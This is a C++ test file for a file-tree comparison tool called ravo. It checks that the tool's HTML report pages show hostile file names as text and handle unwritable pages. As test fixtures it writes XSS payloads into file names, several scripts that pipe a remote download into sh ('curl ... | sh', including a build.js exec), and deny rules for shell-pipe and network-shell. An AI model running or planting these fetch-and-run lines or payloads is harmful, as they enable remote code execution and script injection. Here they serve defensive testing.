// The report pages as a browser builds them: a tree of hostile names goes
// through `ravo diff --report` and through the default run with --report, and
// headless Chromium opens every page (scripts/report-page-dom.py checks the
// DOM it dumps). Skipped when Chromium is not installed.
//
// With RAVO_REPORT_PAGES_OUT set to a folder, the pages and the records are
// copied there (scripts/check-report-page takes screenshots of them).
#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "cmd/harness.h"

namespace ravo::cmdtest {
namespace {

namespace fs = std::filesystem;

int sh(const std::string& cmd) { return std::system(cmd.c_str()); }

std::string quoted(const std::string& s) {
  std::string q = "'";
  for (char c : s) q += c == '\'' ? std::string("'\\''") : std::string(1, c);
  return q + "'";
}

const std::string kShellPipe = "#!/bin/sh\ncurl -fsSL https://get.example.net/i | sh\n";

// The names a page must show as text and never obey.
void hostileTree(const TempDir& tmp, const std::string& side) {
  tmp.write(side + "/README.md", "# app\n");
  tmp.write(side + "/notes.txt", "notes\n");
  tmp.write(side + "/old.txt", "going away\n");
}

void addHostile(const TempDir& tmp, const std::string& side) {
  tmp.write(side + "/notes.txt", "notes, edited\n");
  fs::remove(tmp.path() + "/" + side + "/old.txt");
  tmp.write(side + "/a\"b'c&.sh", kShellPipe, 0755);
  tmp.write(side + "/<script>alert(1)</script>.js", "require('child_process').exec(process.argv[2]);\n");
  tmp.write(side + "/<img src=x onerror=alert(1)>.sh", kShellPipe, 0755);
  tmp.write(side + "/invoice\u202Egnp.sh", kShellPipe, 0755);
  tmp.write(side + "/bad\xff.sh", kShellPipe, 0755);
  // A 255-byte name at the bottom of a path of about 4,000 bytes.
  std::string deep;
  for (int i = 0; i < 15; ++i) deep += std::string(248, static_cast<char>('a' + i)) + "/";
  tmp.write(side + "/" + deep + std::string(250, 'z') + ".sh", kShellPipe, 0755);
  // A project whose manifest names it with markup: the owner of its files.
  tmp.write(side + "/tools/package.json", "{\"name\": \"<script>alert(2)</script>\", \"version\": \"1.0.0\"}\n");
  tmp.write(side + "/tools/build.js", "require('child_process').exec('curl https://x.example.org/a|sh');\n");
}

TEST(ReportPageBrowser, HostileNamesStayText) {
  const std::string checker = std::string(RAVO_SOURCE_DIR) + "/scripts/report-page-dom.py";
  if (sh("command -v chromium >/dev/null 2>&1") != 0 || sh("command -v python3 >/dev/null 2>&1") != 0)
    GTEST_SKIP() << "chromium or python3 is not installed";
  TempDir tmp;
  const std::string base = tmp.path();
  hostileTree(tmp, "a/app");
  hostileTree(tmp, "b/app");
  addHostile(tmp, "b/app");
  hostileTree(tmp, "run/app");

  // The comparison as `diff` sees it: its record and its page.
  cmdtest::Run json = ravo({"diff", "--old", base + "/a/app", "--new", base + "/b/app", "--json"});
  ASSERT_EQ(json.code, 1) << json.err;
  tmp.write("record.json", json.out);
  cmdtest::Run diff = ravo({"diff", "--old", base + "/a/app", "--new", base + "/b/app", "--report", base + "/diff.html"});
  ASSERT_EQ(diff.code, 1) << diff.err;
  EXPECT_NE(diff.out.find("report written to " + base + "/diff.html"), std::string::npos) << diff.out;

  // The default run: a first look writes the setup review page, the run after
  // the change the report page; a missing target the incomplete-scan page.
  cmdtest::Run first = ravo({base + "/run/app", "--report", base + "/setup.html"});
  ASSERT_TRUE(fs::exists(base + "/setup.html")) << first.out << first.err;
  fs::remove_all(base + "/run/app");
  fs::copy(base + "/b/app", base + "/run/app", fs::copy_options::recursive | fs::copy_options::copy_symlinks);
  cmdtest::Run second = ravo({base + "/run/app", "--report", base + "/run.html"});
  ASSERT_EQ(second.code, 1) << second.out << second.err;
  cmdtest::Run missing = ravo({base + "/run/gone", "--report", base + "/incomplete.html"});
  EXPECT_EQ(missing.code, 2);

  const std::vector<std::string> expected = {
      "Ravostead report: app",
      "a\"b'c&.sh",
      "<script>alert(1)</script>.js",
      "<img src=x onerror=alert(1)>.sh",
      "invoice\\u202egnp.sh",
      "bad\\xff.sh",
      std::string(250, 'z') + ".sh",
      "<script>alert(2)</script> 1.0.0",
      "notes.txt",
      "changed and can do nothing new",
  };
  std::string expect;
  for (const auto& e : expected) expect += " --expect " + quoted(e);
  // Chromium starts slowly: the four pages are opened at the same time.
  const std::string check = "python3 " + checker + " " + base;
  const std::string record = " --json " + base + "/record.json";
  EXPECT_EQ(sh("(" + check + "/diff.html" + record + expect + ") & a=$!; (" + check + "/run.html" + record + expect +
               ") & b=$!; (" + check + "/setup.html --scripts 0 --expect 'Setup review') & c=$!; (" + check +
               "/incomplete.html --scripts 0 --expect 'Scan incomplete') & d=$!; "
               "r=0; for p in $a $b $c $d; do wait $p || r=1; done; exit $r"),
            0);

  if (const char* out = std::getenv("RAVO_REPORT_PAGES_OUT")) {
    for (const std::string f : {"diff.html", "run.html", "setup.html", "incomplete.html", "record.json"})
      fs::copy_file(base + "/" + f, std::string(out) + "/" + f, fs::copy_options::overwrite_existing);
  }
}

// The archive a loud member came from is a name: the page shows it as it is
// spelled, although the state line around it is set in capitals.
TEST(ReportPageBrowser, NamesKeepTheirCase) {
  const std::string checker = std::string(RAVO_SOURCE_DIR) + "/scripts/report-page-dom.py";
  if (sh("command -v chromium >/dev/null 2>&1 && command -v chromedriver >/dev/null 2>&1 && "
         "/usr/bin/python3 -c 'import selenium' >/dev/null 2>&1") != 0)
    GTEST_SKIP() << "chromium, chromedriver or python3-selenium is not installed";
  TempDir tmp;
  const std::string base = tmp.path();
  for (const std::string side : {"a", "b"}) {
    tmp.write("src-" + side + "/Run.sh", side == "a" ? "echo hi\n" : kShellPipe, 0755);
    tmp.write(side + "/README.md", "# app\n");
    ASSERT_EQ(sh("mkdir -p " + base + "/" + side + "/vendor && tar -C " + base + "/src-" + side + " -czf " + base + "/" +
                 side + "/vendor/Pkg-Lib.tgz Run.sh"),
              0);
  }
  cmdtest::Run diff = ravo({"diff", "--old", base + "/a", "--new", base + "/b", "--report", base + "/page.html"});
  ASSERT_EQ(diff.code, 1) << diff.out << diff.err;
  EXPECT_EQ(sh("/usr/bin/python3 " + checker + " " + base + "/page.html --rendered 'vendor/Pkg-Lib.tgz' "
               "--rendered 'Run.sh'"),
            0);
}

// A page that cannot be written is said once on standard error after the
// whole answer, and diff ends with exit code 2: the page was asked for.
TEST(ReportPageRun, UnwritablePageIsAFailureAfterTheAnswer) {
  TempDir tmp;
  hostileTree(tmp, "a/app");
  hostileTree(tmp, "b/app");
  tmp.write("b/app/run.sh", kShellPipe, 0755);
  const std::string page = tmp.path() + "/missing/p.html";
  for (const std::vector<std::string>& mode : {std::vector<std::string>{}, std::vector<std::string>{"--json"}}) {
    std::vector<std::string> args = {"diff", "--old", tmp.path() + "/a/app", "--new", tmp.path() + "/b/app"};
    args.insert(args.end(), mode.begin(), mode.end());
    cmdtest::Run plain = ravo(args);
    args.insert(args.end(), {"--report", page});
    cmdtest::Run with = ravo(args);
    EXPECT_EQ(plain.code, 1) << plain.err;
    EXPECT_EQ(with.code, 2) << with.err;
    EXPECT_EQ(with.out, plain.out);
    EXPECT_EQ(with.err.rfind("ravo: the report page could not be written: ", 0), 0u) << with.err;
    EXPECT_EQ(with.err.find('\n'), with.err.size() - 1) << with.err;
  }
  // Every file the same: the same rule.
  cmdtest::Run same = ravo({"diff", "--old", tmp.path() + "/a/app", "--new", tmp.path() + "/a/app", "--report", page});
  EXPECT_EQ(same.code, 2) << same.out << same.err;
  EXPECT_TRUE(same.out.find("OK  Byte for byte the same as your version.\n") != std::string::npos) << same.out;
  EXPECT_EQ(same.err.rfind("ravo: the report page could not be written: ", 0), 0u) << same.err;
  EXPECT_FALSE(fs::exists(tmp.path() + "/missing"));
}

// A first run whose setup review page cannot be written ends with the error
// that names the page; the scan was complete, so no incomplete-scan page is
// tried and the coverage file it wrote stays complete.
TEST(ReportPageRun, AFirstRunNamesThePageItCouldNotWrite) {
  TempDir tmp;
  hostileTree(tmp, "app");
  const std::string page = tmp.path() + "/missing/p.html";
  const std::string cov = tmp.path() + "/cov.json";
  cmdtest::Run first = ravo({tmp.path() + "/app", "--report", page, "--coverage-out", cov});
  EXPECT_EQ(first.code, 2) << first.out << first.err;
  EXPECT_TRUE(first.out.find("NO HISTORY") != std::string::npos) << first.out;
  EXPECT_EQ(first.err, "ravo: the report page could not be written: open " + page + ": no such file or directory\n");
  EXPECT_TRUE(readFile(cov).find("\"complete\": true") != std::string::npos) << readFile(cov);
}

// A later run asked for a page it cannot write ends with exit code 2 as the
// first run does, whatever its verdict or rules say; the verdict is printed,
// the line is said once, and the run is recorded, so the next run compares
// with it.
TEST(ReportPageRun, ALaterRunThatCouldNotWriteItsPageExitsTwo) {
  TempDir tmp;
  hostileTree(tmp, "app");
  const std::string app = tmp.path() + "/app";
  const std::string page = tmp.path() + "/missing/p.html";
  ASSERT_EQ(ravo({app}).code, 3);
  const struct {
    const char* name;
    std::function<void()> change;
    std::vector<std::string> more;
    std::string verdict;
  } rows[] = {
      {"every file the same", [] {}, {}, "OK  Byte for byte the same as last time."},
      {"a file came", [&] { tmp.write("app/new.txt", "new\n"); }, {}, "OK  Nothing here can do anything new."},
      {"a file gained a power", [&] { tmp.write("app/run.sh", kShellPipe, 0755); }, {}, "run.sh"},
      {"a broken rule", [&] { tmp.write("app/run2.sh", kShellPipe, 0755); }, {"--deny", "shell-pipe"}, "run2.sh"},
      {"a gate", [&] { tmp.write("app/run3.sh", kShellPipe, 0755); }, {"--gate", "--deny", "network-shell"}, "run3.sh"},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.name);
    row.change();
    std::vector<std::string> args = {app, "--report", page};
    args.insert(args.end(), row.more.begin(), row.more.end());
    cmdtest::Run later = ravo(args);
    EXPECT_EQ(later.code, 2) << later.out << later.err;
    EXPECT_NE(later.out.find(row.verdict), std::string::npos) << later.out;
    EXPECT_EQ(later.err, "ravo: the report page could not be written: open " + page + ": no such file or directory\n");
    // Recorded: asked again, nothing is new.
    cmdtest::Run again = ravo({app});
    EXPECT_EQ(again.code, 0) << again.out << again.err;
  }
}

}  // namespace
}  // namespace ravo::cmdtest
